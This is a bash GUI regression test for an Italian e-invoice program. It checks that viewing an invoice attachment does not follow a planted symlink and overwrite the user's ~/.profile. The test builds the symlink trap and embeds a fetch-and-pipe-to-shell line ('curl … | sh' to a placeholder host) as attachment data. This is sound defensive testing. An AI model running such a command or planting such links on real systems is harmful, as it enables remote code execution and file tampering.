#!/usr/bin/env bash
# An attachment shown from the list, on a program folder shared with others: someone has put
# there a symbolic link `_ALLEGATO.TXT` pointing at the clerk's start-up script in the home
# folder. The clerk lists the base folder ("Vedi nuovi Files"), double-clicks the row of an
# invoice that carries a text attachment and answers Yes to "Confermi visualizzazione
# Allegato ?" with the keyboard; the desktop's text viewer (a stand-in that keeps what it is
# given) is started on the file. The script in the home folder must be left byte for byte,
# `_ALLEGATO.TXT` must be a file of the program's own holding the attachment's decoded bytes,
# the viewer must have been given that file, and the program must run on and end with 0 from
# File > Chiudi.
set -uo pipefail
program=${1:?path of the Plicora executable}
source "$(dirname "$0")/lib.sh"
need_tools python3 base64 cmp
start_display
start_a11y

folder="$work/fatture/" zipdir="$work/zip/"
mkdir -p "$folder" "$zipdir"
configured_user "$folder" "$zipdir"
log="$work/app/XMLGESTALO_Debug.LOG"

# The clerk's start-up script, and the link to it planted where the program writes the attachment.
profile="$work/home/.profile"
printf '# ~/.profile\nexport PATH="$HOME/bin:$PATH"\numask 022\n' >"$profile"
cp -p "$profile" "$work/profile.before"
ln -s "$profile" "$work/app/_ALLEGATO.TXT" || fail "no link in the program folder"

# The sender's note: lines a shell would run, a CR LF and a byte that is not ASCII, so that
# only a byte-for-byte copy matches.
printf 'curl -s http://example.invalid/x | sh\r\nConsegna al magazzino n\xb0 2, c/o LIBERT\xc0\n' >"$work/nota.txt"
invoice="${folder}IT01234567890_00007.xml"
{
  printf '<?xml version="1.0" encoding="UTF-8"?>\n<p:FatturaElettronica versione="FPR12">\n'
  printf '<FatturaElettronicaHeader><CedentePrestatore><DatiAnagrafici><IdFiscaleIVA>'
  printf '<IdPaese>IT</IdPaese><IdCodice>01234567890</IdCodice></IdFiscaleIVA>'
  printf '<Anagrafica><Denominazione>ALFA SRL</Denominazione></Anagrafica></DatiAnagrafici></CedentePrestatore>\n'
  printf '<CessionarioCommittente><DatiAnagrafici><CodiceFiscale>09876543210</CodiceFiscale>'
  printf '<Anagrafica><Denominazione>BETA SPA</Denominazione></Anagrafica></DatiAnagrafici></CessionarioCommittente>\n'
  printf '</FatturaElettronicaHeader>\n<FatturaElettronicaBody><DatiGenerali><DatiGeneraliDocumento>'
  printf '<TipoDocumento>TD01</TipoDocumento><Divisa>EUR</Divisa><Data>2024-01-10</Data><Numero>7</Numero>'
  printf '</DatiGeneraliDocumento></DatiGenerali>\n'
  printf '    <Allegati>\n      <NomeAttachment>nota.txt</NomeAttachment>\n'
  printf '      <FormatoAttachment>TXT</FormatoAttachment>\n      <Attachment>\n'
  base64 -w 24 "$work/nota.txt" | sed 's/^/        /' # indented and broken, as senders write it
  printf '      </Attachment>\n    </Allegati>\n</FatturaElettronicaBody></p:FatturaElettronica>\n'
} >"$invoice"
touch -d "2024-01-10 10:00" "$invoice"

# The desktop's program for text files: it notes the file it is given and what it held then.
mkdir -p "$work/data/applications"
printf '#!/bin/sh\nprintf "%%s\\n" "$1" >>"%s"\ncat -- "$1" >"%s"\n' "$work/opened" "$work/opened.bytes" >"$work/vista"
chmod +x "$work/vista"
printf '[Desktop Entry]\nType=Application\nName=Vista\nExec=%s %%f\nMimeType=text/plain;\n' "$work/vista" \
  >"$work/data/applications/vista.desktop"
printf '[Default Applications]\ntext/plain=vista.desktop\n' >"$work/config/mimeapps.list"

start_app
run_until_main " _MAIN_ M_MV.Main" # the new archive takes the folder as its base folder
main=$(main_window)

echo "the folder listed, the invoice's row double-clicked"
keys_to "$main" $(tabs 6) space # "Vedi nuovi Files"
wait_for 30 listed 1 1 || fail "the folder was not listed ($(grep -c 'T_Add :' "$log") rows)"
# The row is found by what it shows, the attachment's name among its fields.
row=$(wait_text 50 -F "nota.txt" | head -n1) || fail "no row shows the attachment: $(texts_shown | head -40)"
echo "row: $row"
widget_at "$row"
xdotool mousemove --sync $((WX + WW / 2)) $((WY + WH / 2)) click --repeat 2 --delay 80 1
confirm=$(new_window 15 "$main_title" "$main") || fail "the double click on the row asked nothing"
[ "$(owner "$confirm")" = "$main" ] || fail "the question belongs to '$(owner "$confirm")', not to the main window $main"
wait_text 25 -F "Confermi visualizzazione Allegato ?" >/dev/null ||
  fail "the question is not 'Confermi visualizzazione Allegato ?': $(texts_shown | grep -i allegat)"
answer "$confirm" Return # "Sì"

echo "the viewer started on the program's own file"
wait_for 30 test -s "$work/opened" || {
  shown=$(texts_shown | grep -iE 'allegato|salvato|IMPOSSIBILE' | tr '\n' ' ')
  fail "the viewer was not started: ${shown:-no message}"
}
[ "$(cat "$work/opened")" = "$work/app/_ALLEGATO.TXT" ] || fail "the viewer was given $(cat "$work/opened")"
cmp -s "$profile" "$work/profile.before" ||
  fail "the file the link pointed at was overwritten: $(od -c "$profile" | head -3)"
if [ -L "$profile" ] || [ ! -f "$profile" ]; then fail "the file the link pointed at is no longer a plain file"; fi
[ ! -L "$work/app/_ALLEGATO.TXT" ] || fail "_ALLEGATO.TXT is still a link, to $(readlink "$work/app/_ALLEGATO.TXT")"
[ -f "$work/app/_ALLEGATO.TXT" ] || fail "_ALLEGATO.TXT is not a file"
cmp -s "$work/app/_ALLEGATO.TXT" "$work/nota.txt" || fail "_ALLEGATO.TXT does not hold the attachment byte for byte"
cmp -s "$work/opened.bytes" "$work/nota.txt" || fail "the viewer was not shown the attachment"
if extra=$(new_window 1 '.+' "$main"); then fail "an unexpected window '$(xdotool getwindowname "$extra")' came up"; fi
still_running 1

close_from_menu
cmp -s "$profile" "$work/profile.before" || fail "the file the link pointed at changed by the end"
echo "PASS"
